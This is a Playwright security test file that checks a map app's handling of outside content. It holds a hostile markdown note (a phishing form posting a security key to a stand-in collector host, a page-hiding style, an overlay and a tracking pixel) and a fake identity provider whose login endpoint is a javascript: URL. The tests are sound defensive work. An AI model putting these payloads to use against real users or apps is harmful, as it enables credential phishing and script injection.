/*
 * Confronts the app with content from outside: a note full of markup meant to mislead, and an
 * identity provider whose login address is a script. The outside addresses of the note are
 * answered by routes in the browser context, and the provider is a small local server started for
 * its test. Both tests let the app handle the content first, then check what reached the page,
 * what was requested and which tabs opened.
 */
import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import type { Page } from '@playwright/test';
import { expect, snackBar, takeRefusedInlineMarkup, test } from '../src/fixtures';
import { logInToMap, openLoginScreen } from '../src/loginPage';
import { waitForMap } from '../src/mapPage';
import { addPlaceAtTap } from '../src/placeForms';

const TRACKER = 'https://tracker.example';
const LINK = 'https://docs.example/guide';

// What an imported note could hold to phish the security key, cover the app or report that
// it was read: none of it may reach the page except the text and the link.
const HOSTILE_NOTE = [
  'Harmless text first.',
  '',
  '<form action="https://collector.example/steal" method="post"><input name="key" placeholder="Re-enter your security key"><button>Unlock</button></form>',
  '',
  '<style>body { visibility: hidden }</style>',
  '',
  '<div style="position:fixed;inset:0;z-index:99999;background:#fff">Session expired</div>',
  '',
  `![pixel](${TRACKER}/pixel.png)`,
  '',
  `[The guide](${LINK})`,
].join('\n');

const PNG = Buffer.from(
  'iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAQAAAC1HAwCAAAAC0lEQVR42mNkYAAAAAYAAjCB0C8AAAAASUVORK5CYII=',
  'base64',
);

test.describe('a hostile note', () => {
  test('renders without forms, styles or overlays, loads images only when asked, and opens links in a new tab', async ({
    page,
    context,
    policyViolations,
  }) => {
    const trackerRequests: string[] = [];
    // The route is set on the context, so it also covers requests from tabs opened later. The list
    // it fills is the evidence for whether the image was loaded.
    await context.route(`${TRACKER}/**`, (route) => {
      trackerRequests.push(route.request().url());
      return route.fulfill({ contentType: 'image/png', body: PNG });
    });
    // The guide is opened in a new tab, which a route on `page` alone would not cover.
    await context.route(`${LINK}*`, (route) => route.fulfill({ body: 'the guide' }));
    await logInToMap(page);
    await waitForMap(page);
    await addPlaceAtTap(page, 'Imported note', { note: HOSTILE_NOTE });

    await page.getByRole('button', { name: 'Imported note', exact: true }).click();
    const note = page.getByRole('dialog', { name: 'Imported note' }).getByTestId('markdown-note');
    await expect(note).toContainText('Harmless text first.');
    // The `[style]` part also catches harmless-looking elements that kept an inline style, such as
    // the covering `div`.
    await expect(note.locator('form, input, textarea, select, style, iframe, [style]')).toHaveCount(
      0,
    );
    await expect(note.getByRole('button', { name: 'Unlock' })).toHaveCount(0);
    expect(await positionedElements(page)).toEqual([]);
    // The note's own sheet is still there after rendering it.
    await expect(page.getByRole('dialog', { name: 'Imported note' })).toBeVisible();

    await expect(note.getByText(/image from another site/)).toBeVisible();
    // The notice about the image is awaited first, so the note has been rendered by the time the
    // empty list is checked.
    expect(trackerRequests).toEqual([]);
    await note.getByRole('button', { name: 'Load images' }).click();
    await expect(note.locator(`img[src="${TRACKER}/pixel.png"]`)).toHaveCount(1);
    await expect.poll(() => trackerRequests.length).toBeGreaterThan(0);

    const link = note.getByRole('link', { name: 'The guide' });
    await expect(link).toHaveAttribute('target', '_blank');
    await expect(link).toHaveAttribute('rel', 'noopener noreferrer');
    const appUrl = page.url();
    // Set up before the click so that the new tab's event cannot be missed.
    const opened = context.waitForEvent('page');
    await link.click();
    const tab = await opened;
    // A new tab may still show a blank address when its event arrives, so the address is polled.
    await expect.poll(() => tab.url()).toBe(LINK);
    expect(page.url()).toBe(appUrl);
    // `noopener` must leave the new tab without a handle on the app's window.
    expect(await tab.evaluate(() => window.opener === null)).toBe(true);
    // The note is expected to cause at least one report of refused inline markup.
    expect(takeRefusedInlineMarkup(policyViolations).length).toBeGreaterThan(0);
  });
});

/** Elements inside any rendered note that are taken out of the flow to sit over the page. */
function positionedElements(page: Page): Promise<string[]> {
  // Reads computed positions, so an element placed by a style sheet is found as well as one with
  // its own style. Elements cannot be returned from the page, so each becomes the first 80
  // characters of its markup, enough to recognise it in a failure.
  return page.evaluate(() =>
    [...document.querySelectorAll('[data-testid="markdown-note"] *')]
      .filter((element) => ['fixed', 'absolute'].includes(getComputedStyle(element).position))
      .map((element) => element.outerHTML.slice(0, 80)),
  );
}

/** An identity provider whose discovery names a script as its login page. */
async function startScriptProvider(): Promise<{ server: Server; url: string; paths: string[] }> {
  const paths: string[] = [];
  const server = createServer((request, response) => {
    // The port is known only once the server listens, so the address is built on each request. A
    // request cannot arrive earlier.
    const url = `http://localhost:${(server.address() as AddressInfo).port}/`;
    paths.push(request.url ?? '');
    // The app fetches from another origin, and the browser would withhold the answers without
    // these headers.
    response.setHeader('Access-Control-Allow-Origin', '*');
    response.setHeader('Access-Control-Allow-Headers', '*');
    if (request.url === '/.well-known/openid-configuration') {
      response.setHeader('Content-Type', 'application/json');
      response.end(
        JSON.stringify({
          issuer: url,
          authorization_endpoint: 'javascript:(window.opener||window).__providerScript=1',
          token_endpoint: `${url}token`,
          jwks_uri: `${url}jwks`,
          response_types_supported: ['code'],
          subject_types_supported: ['public'],
          id_token_signing_alg_values_supported: ['RS256'],
        }),
      );
      return;
    }
    // Any other path gets a Turtle document that names this same server as the issuer, so a lookup
    // of the typed address leads back to the discovery document.
    response.setHeader('Content-Type', 'text/turtle');
    response.end(`<#me> <http://www.w3.org/ns/solid/terms#oidcIssuer> <${url}>.\n`);
  });
  // Port 0 lets the system choose a free port, so parallel runs do not collide.
  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
  const { port } = server.address() as AddressInfo;
  return { server, url: `http://localhost:${port}/`, paths };
}

test.describe('a login against a provider whose endpoint is a script', () => {
  test('is refused with a message and runs nothing', async ({ page, context }) => {
    const provider = await startScriptProvider();
    try {
      const dialogs: string[] = [];
      page.on('dialog', (dialog) => {
        dialogs.push(dialog.message());
        // Once a listener is attached, a dialog has to be answered, or the page would stay
        // blocked.
        void dialog.dismiss();
      });
      const opened: Page[] = [];
      context.on('page', (tab) => opened.push(tab));
      await openLoginScreen(page);
      await page.getByRole('textbox', { name: 'Solid Server' }).fill(provider.url);
      await page.getByRole('button', { name: 'Login', exact: true }).click();

      await expect(snackBar(page)).toContainText(
        `Unable to authenticate with ${provider.url}. The identity provider gave an address that is not a secure web address (authorization_endpoint); the login was stopped.`,
        { timeout: 20_000 },
      );
      // Shows that the discovery document was really requested, so the refusal is not just an
      // unreachable server.
      expect(provider.paths).toContain('/.well-known/openid-configuration');
      expect(
        await page.evaluate(() => 'providerScript' in window || '__providerScript' in window),
      ).toBe(false);
      // A login tab may have opened and closed again; one still open must not be on a script
      // address.
      for (const tab of opened) {
        expect(tab.isClosed() || !tab.url().startsWith('javascript:')).toBe(true);
      }
      expect(dialogs).toEqual([]);
      await expect(page.getByRole('textbox', { name: 'Solid Server' })).toBeVisible();
    } finally {
      // Runs after a failed check too, so the server does not outlive the test.
      provider.server.close();
    }
  });
});
